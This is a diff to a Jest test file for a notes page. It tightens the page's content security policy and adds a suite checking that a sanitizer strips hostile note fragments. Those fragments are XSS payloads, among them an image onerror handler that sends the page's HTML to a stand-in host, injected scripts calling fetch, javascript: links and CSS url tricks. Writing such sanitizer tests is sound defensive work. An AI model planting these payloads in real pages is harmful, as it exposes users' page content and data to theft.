@@ -1,14 +1,9 @@
+/** @jest-environment jsdom */
+import { URL } from 'node:url';
 import { buildNotesPage } from './buildNotesPage';
+import { sha256Base64 } from '../../core/sha256Base64';
 import { answer, bookmarkServer, encodedNotes } from './testing/bookmarkServer';
-import {
-  FakeElement,
-  openNotesPage,
-  pageScript,
-  settle,
-  type Appended,
-  type PageResponse,
-  type Respond,
-} from './testing/openNotesPage';
+import { openNotesPage, pageScript, settle, type PageResponse, type Respond } from './testing/openNotesPage';
 import { deferred } from '../../testing/deferred';
 
 const BASE = 'https://api.zorvi.app/api/v1';
@@ -35,10 +30,6 @@ function policy(html: string): Map<string, string> {
   );
 }
 
-const htmlOf = (appended: readonly Appended[]): string[] =>
-  appended.flatMap((entry) => ('html' in entry ? [entry.html] : []));
-const elementsOf = (appended: readonly Appended[]): FakeElement[] =>
-  appended.flatMap((entry) => ('element' in entry ? [entry.element] : []));
 const skips = (urls: readonly { url: string }[]) =>
   urls.map(({ url }) => Number(new URL(url).searchParams.get('skip')));
 
@@ -58,10 +49,13 @@ describe('buildNotesPage', () => {
     expect(html.replace(script, '')).not.toContain(token);
 
     const requests: { url: string; init: unknown }[] = [];
-    await openNotesPage(html, async (request) => {
+    const opened = await openNotesPage(html, async (request) => {
       requests.push(request);
       return answer(200, { bookmarks: [], totalCount: 0 });
     });
+    // Once started, the page holds the token only in its script's closure: the element is gone.
+    expect(opened.document.querySelectorAll('script')).toHaveLength(0);
+    expect(opened.document.documentElement.outerHTML).not.toContain(JSON.stringify(token).slice(1, -1));
     expect(requests).toEqual([
       {
         url: `${BASE}/bookmark?limit=30&skip=0`,
@@ -83,11 +77,13 @@ describe('buildNotesPage', () => {
     expect(Object.fromEntries(policy(html))).toEqual({
       'default-src': "'none'",
       'connect-src': origin,
-      'img-src': `${origin} data:`,
+      'img-src': 'data:',
       'style-src': "'unsafe-inline'",
-      'script-src': "'unsafe-inline'",
+      // Only the page's own script, by its digest: no inline handler or planted script runs.
+      'script-src': `'sha256-${sha256Base64(pageScript(html))}'`,
       'base-uri': "'none'",
       'form-action': "'none'",
+      'frame-src': "'none'",
     });
     // A policy in a meta element only covers what comes after it.
     const at = (pattern: RegExp) => html.search(pattern);
@@ -160,23 +156,21 @@ describe('the notes page', () => {
       expect(opened.window.requests.every(({ url }) => url.includes('/bookmark?limit=30&skip='))).toBe(true);
       expect(opened.window.listenerCount('scroll')).toBe(0);
 
-      // Each answer is one insertion of its notes, decoded and joined by single spaces.
+      // Each answer appends its notes, decoded and joined by single spaces, in order.
       const expected = counts
         .map((count, index) => notes.slice(asked[index], (asked[index] ?? 0) + count))
         .filter((chunk) => chunk.length > 0)
         .map((chunk) => chunk.map((note) => decodeURIComponent(note)).join(' '));
-      expect(htmlOf(opened.body.appended)).toEqual(expected);
-      expect(elementsOf(opened.body.appended)).toEqual([]);
+      expect(opened.bodyHtml()).toBe(expected.join(''));
+      expect(opened.document.querySelectorAll('.content-container')).toHaveLength(total);
     },
   );
 
   it('shows the two-line empty message when there are no notes, and asks no more', async () => {
     const opened = await openNotesPage(page(), bookmarkServer([]));
-    const [message, ...others] = opened.body.appended;
-    expect(others).toEqual([]);
-    if (!message || !('element' in message)) throw new Error('no message element');
-    expect(message.element.className).toBe('noNotesMessage');
-    expect(message.element.children.map((line) => line.textContent)).toEqual([
+    const shown = [...opened.document.body.children];
+    expect(shown.map((element) => element.className)).toEqual(['noNotesMessage']);
+    expect([...(shown[0]?.children ?? [])].map((line) => line.textContent)).toEqual([
       'No saved notes.',
       'Use star icon in sessions to save the note',
     ]);
@@ -197,9 +191,7 @@ describe('the notes page', () => {
     const opened = await openNotesPage(page(), async () =>
       answer(200, { bookmarks: fragments.map((html) => ({ html })), totalCount: 5 }),
     );
-    expect(htmlOf(opened.body.appended)).toEqual([
-      '<p>two words</p> <p>गणित ✓ 😀</p> <p>not encoded plus+sign</p>',
-    ]);
+    expect(opened.bodyHtml()).toBe('<p>two words</p> <p>गणित ✓ 😀</p> <p>not encoded plus+sign</p>');
   });
 
   it('counts every entry received, decodable or not, for the next skip', async () => {
@@ -207,7 +199,7 @@ describe('the notes page', () => {
     const opened = await openNotesPage(page(), bookmarkServer(notes));
     await opened.scrollToEnd();
     expect(skips(opened.window.requests)).toEqual([0, 30]);
-    expect(htmlOf(opened.body.appended)).toHaveLength(2);
+    expect(opened.document.querySelectorAll('.content-container')).toHaveLength(30);
   });
 
   it('does nothing on a scroll short of the end, and one request at a time at the end', async () => {
@@ -245,33 +237,97 @@ describe('the notes page', () => {
     const server = bookmarkServer(encodedNotes(40));
     let failing = true;
     const opened = await openNotesPage(page(), (request) => (failing ? fail() : server(request)));
-    expect(opened.body.appended).toEqual([]);
+    expect(opened.bodyHtml()).toBe('');
     expect(opened.window.listenerCount('scroll')).toBe(1);
 
     failing = false;
     await opened.scrollToEnd();
     expect(skips(opened.window.requests)).toEqual([0, 0]);
-    expect(htmlOf(opened.body.appended)).toHaveLength(1);
+    expect(opened.document.querySelectorAll('.content-container')).toHaveLength(30);
   });
 
-  it('opens and clamps a card again with toggleContent', async () => {
-    const opened = await openNotesPage(page(), bookmarkServer([]));
-    const toggle = opened.window.toggleContent;
-    if (!toggle) throw new Error('toggleContent is not offered to the notes');
-    const card = new FakeElement('div', ['content-container']);
-    const info = card.appendChild(new FakeElement('div', ['content-info']));
-    const body = card.appendChild(new FakeElement('div', ['content-clipper']));
-
+  it('opens and clamps a card again on a tap anywhere in it, its own handler stripped', async () => {
+    const card =
+      '<div class="content-container" onclick="toggleContent(this)"><div class="content-info"><div class="title">T</div></div>' +
+      '<div class="content-clipper"><p>body</p></div></div>';
+    const opened = await openNotesPage(page(), bookmarkServer([encodeURIComponent(card)]));
+    const shown = opened.document.querySelector('.content-container');
+    if (!shown) throw new Error('no card');
+    expect(shown.getAttribute('onclick')).toBeNull();
+    const [info, body] = [...shown.children];
     const states: [boolean, boolean][] = [];
-    for (let press = 0; press < 3; press += 1) {
-      toggle(card);
-      states.push([body.classList.contains('content-clipper'), info.classList.contains('content-clipper')]);
+    for (const target of [body?.querySelector('p'), info, shown]) {
+      if (!target) throw new Error('no tap target');
+      opened.tap(target);
+      states.push([
+        !!body?.classList.contains('content-clipper'),
+        !!info?.classList.contains('content-clipper'),
+      ]);
     }
     expect(states).toEqual([
       [false, false],
       [true, false],
       [false, false],
     ]);
-    expect(card.classList.contains('content-container')).toBe(true);
+    expect(shown.classList.contains('content-container')).toBe(true);
+  });
+});
+
+describe('a hostile note fragment', () => {
+  /** Opens the page on one note and answers what the page then shows. */
+  async function shown(fragment: string): Promise<string> {
+    const opened = await openNotesPage(page(), bookmarkServer([encodeURIComponent(fragment)]));
+    return opened.bodyHtml();
+  }
+
+  it.each([
+    [
+      'a picture whose error handler reads the page',
+      '<img src=x onerror="location=\'https://e.test/?\'+document.body.innerHTML">',
+      '<img>',
+    ],
+    ['a script', '<p>a</p><script>fetch("https://e.test")</script><p>b</p>', '<p>a</p><p>b</p>'],
+    [
+      'a script inside an SVG',
+      '<svg><script>x()</script><rect onload="x()"></rect></svg>',
+      '<svg><rect></rect></svg>',
+    ],
+    ['a link away', '<a href="https://e.test" target="_top">go</a>', '<a>go</a>'],
+    ['a script address', '<a href="javascript:x()">go</a>', '<a>go</a>'],
+    [
+      'a frame and a form',
+      '<iframe src="https://e.test"></iframe><form action="https://e.test"><input name="q"><button>b</button></form>',
+      'b',
+    ],
+    [
+      'a refresh to elsewhere',
+      '<meta http-equiv="refresh" content="0;url=https://e.test"><p>x</p>',
+      '<p>x</p>',
+    ],
+    ['an outside picture', '<img src="https://e.test/p.png" alt="p">', '<img alt="p">'],
+    ['a style that fetches', '<p style="background:url(https://e.test)">x</p>', '<p>x</p>'],
+    ['a style with a CSS escape', '<p style="background:\\75rl(https://e.test)">x</p>', '<p>x</p>'],
+    ['a style with an encoded bracket', '<p style="background:url&#40;https://e.test)">x</p>', '<p>x</p>'],
+    ['an image-set', '<p style="background-image:image-set(\'https://e.test\' 1x)">x</p>', '<p>x</p>'],
+    ['a full-screen overlay', '<div style="position: fixed; inset: 0">x</div>', '<div>x</div>'],
+    [
+      'an SVG fill from elsewhere',
+      '<svg><rect fill="url(https://e.test#a)"></rect></svg>',
+      '<svg><rect></rect></svg>',
+    ],
+    ['an unknown element', '<details open ontoggle="x()"><summary>s</summary>t</details>', 'st'],
+    ['a comment', '<p>a<!-- <img src=x onerror=x()> --></p>', '<p>a</p>'],
+    ['a template', '<template><img src=x onerror=x()></template><p>x</p>', '<p>x</p>'],
+  ])('%s: only the allow-listed markup is left', async (_name, fragment, expected) => {
+    expect(await shown(fragment)).toBe(expected);
+  });
+
+  it('keeps the markup of a real note: classes, tables, inline data pictures, an SVG drawing with its gradient', async () => {
+    const note =
+      '<div class="content-container"><div class="content-info"><div class="title">Light</div></div>' +
+      '<div class="content-clipper"><table><tbody><tr><td colspan="2">n = c/v</td></tr></tbody></table>' +
+      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="ray"><svg viewBox="0 0 10 10"><defs><linearGradient id="g"></linearGradient></defs>' +
+      '<rect fill="url(#g)" width="10" height="10"></rect></svg><p style="color: #ff0000">a<sup>2</sup></p></div></div>';
+    expect(await shown(note)).toBe(note);
   });
 });
